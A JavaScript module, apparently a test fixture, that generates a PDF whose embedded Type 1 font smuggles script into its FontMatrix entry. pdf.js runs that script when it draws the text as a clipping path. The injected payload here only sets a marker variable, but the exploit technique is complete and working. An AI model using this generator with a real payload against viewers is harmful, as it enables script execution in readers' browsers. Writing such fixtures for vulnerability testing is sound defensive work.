// A PDF whose every page sets letters in an embedded Type 1 font that carries script in its font
// matrix: the font program itself names no matrix, so a reader takes the font dictionary's, whose
// last entry is the text "0); window.__fontScriptRan = 1//". A reader that compiles glyph outlines
// into script code (pdf.js with isEvalSupported) runs it when it draws the letters as a path (text
// render mode 4: fill and add to the clipping path).
'use strict';

// Type 1 charstring numbers and commands.
function charNumber(v) {
    if (v >= -107 && v <= 107) {
        return [v + 139];
    }
    if (v >= 108 && v <= 1131) {
        return [247 + ((v - 108) >> 8), (v - 108) & 0xff];
    }
    if (v >= -1131 && v <= -108) {
        return [251 + ((-v - 108) >> 8), (-v - 108) & 0xff];
    }
    return [255, (v >>> 24) & 0xff, (v >>> 16) & 0xff, (v >>> 8) & 0xff, v & 0xff];
}

const COMMANDS = { hsbw: 13, rmoveto: 21, rlineto: 5, closepath: 9, endchar: 14 };

function charstring(program) {
    const bytes = [];
    for (const token of program.split(/\s+/)) {
        bytes.push(...(token in COMMANDS ? [COMMANDS[token]] : charNumber(Number(token))));
    }
    return bytes;
}

// Type 1 encryption (eexec: key 55665, charstrings: key 4330), four leading bytes of zeros.
function encrypt(bytes, key) {
    let r = key;
    return Buffer.from([0, 0, 0, 0, ...bytes].map((p) => {
        const c = p ^ (r >> 8);
        r = ((c + r) * 52845 + 22719) & 0xffff;
        return c;
    }));
}

function type1Font() {
    const clear = Buffer.from(
        '%!PS-AdobeFont-1.0: TovexBox 001.000\n' +
        '10 dict begin\n' +
        '/FontInfo 1 dict dup begin /FullName (TovexBox) readonly def end readonly def\n' +
        '/FontName /TovexBox def\n' +
        '/Encoding 256 array 0 1 255 {1 index exch /.notdef put} for dup 65 /A put readonly def\n' +
        '/PaintType 0 def\n' +
        '/FontType 1 def\n' +
        '/FontBBox {0 0 500 700} readonly def\n' +
        'currentdict end\n' +
        'currentfile eexec\n', 'latin1');
    const glyphs = {
        '.notdef': charstring('0 500 hsbw endchar'),
        A: charstring('0 500 hsbw 50 0 rmoveto 400 0 rlineto 0 600 rlineto -400 0 rlineto closepath endchar')
    };
    const parts = [Buffer.from(
        'dup /Private 8 dict dup begin\n' +
        '/RD {string currentfile exch readstring pop} executeonly def\n' +
        '/ND {noaccess def} executeonly def\n' +
        '/NP {noaccess put} executeonly def\n' +
        '/lenIV 4 def\n' +
        '/password 5839 def\n' +
        '/MinFeature {16 16} def\n' +
        '/BlueValues [] def\n' +
        '2 index /CharStrings 2 dict dup begin\n', 'latin1')];
    for (const [name, program] of Object.entries(glyphs)) {
        const encoded = encrypt(program, 4330);
        parts.push(Buffer.from('/' + name + ' ' + encoded.length + ' RD ', 'latin1'), encoded, Buffer.from(' ND\n', 'latin1'));
    }
    parts.push(Buffer.from('end\nend\nreadonly put\nnoaccess put\ndup /FontName get exch definefont pop\n' +
        'mark currentfile closefile\n', 'latin1'));
    const secret = encrypt([...Buffer.concat(parts)], 55665);
    return { clear, secret };
}

// The PDF with pageCount pages of 612 x 792 points.
function fontScriptPdf(pageCount) {
    const font = type1Font();
    const objects = [];
    const pageIds = [];
    objects[1] = '<< /Type /Catalog /Pages 2 0 R >>';
    objects[3] = '<< /Type /Font /Subtype /Type1 /BaseFont /TovexBox /FirstChar 65 /LastChar 65 /Widths [500] ' +
        '/Encoding << /Type /Encoding /Differences [65 /A] >> /FontDescriptor 4 0 R ' +
        '/FontMatrix [0.001 0 0 0.001 0 (0\\); window.__fontScriptRan = 1//)] >>';
    objects[4] = '<< /Type /FontDescriptor /FontName /TovexBox /Flags 32 /FontBBox [0 0 500 700] /ItalicAngle 0 ' +
        '/Ascent 700 /Descent 0 /CapHeight 700 /StemV 80 /FontFile 5 0 R >>';
    objects[5] = Buffer.concat([
        Buffer.from('<< /Length ' + (font.clear.length + font.secret.length) + ' /Length1 ' + font.clear.length +
            ' /Length2 ' + font.secret.length + ' /Length3 0 >>\nstream\n', 'latin1'),
        font.clear, font.secret, Buffer.from('\nendstream', 'latin1')]);
    const content = 'BT /F1 72 Tf 4 Tr 72 600 Td (AAAAAA) Tj ET\n';
    objects[6] = '<< /Length ' + content.length + ' >>\nstream\n' + content + 'endstream';
    for (let p = 0; p < pageCount; p++) {
        pageIds.push(7 + p);
        objects[7 + p] = '<< /Type /Page /Parent 2 0 R /MediaBox [0 0 612 792] /Resources << /Font << /F1 3 0 R >> >> ' +
            '/Contents 6 0 R >>';
    }
    objects[2] = '<< /Type /Pages /Kids [' + pageIds.map((id) => id + ' 0 R').join(' ') + '] /Count ' + pageCount + ' >>';

    const chunks = [Buffer.from('%PDF-1.4\n%\xe2\xe3\xcf\xd3\n', 'latin1')];
    let offset = chunks[0].length;
    const offsets = [];
    for (let id = 1; id < objects.length; id++) {
        const body = Buffer.isBuffer(objects[id]) ? objects[id] : Buffer.from(objects[id], 'latin1');
        const chunk = Buffer.concat([Buffer.from(id + ' 0 obj\n', 'latin1'), body, Buffer.from('\nendobj\n', 'latin1')]);
        offsets[id] = offset;
        offset += chunk.length;
        chunks.push(chunk);
    }
    let xref = 'xref\n0 ' + objects.length + '\n0000000000 65535 f \n';
    for (let id = 1; id < objects.length; id++) {
        xref += String(offsets[id]).padStart(10, '0') + ' 00000 n \n';
    }
    xref += 'trailer\n<< /Size ' + objects.length + ' /Root 1 0 R >>\nstartxref\n' + offset + '\n%%EOF\n';
    chunks.push(Buffer.from(xref, 'latin1'));
    return Buffer.concat(chunks);
}

module.exports = { fontScriptPdf };
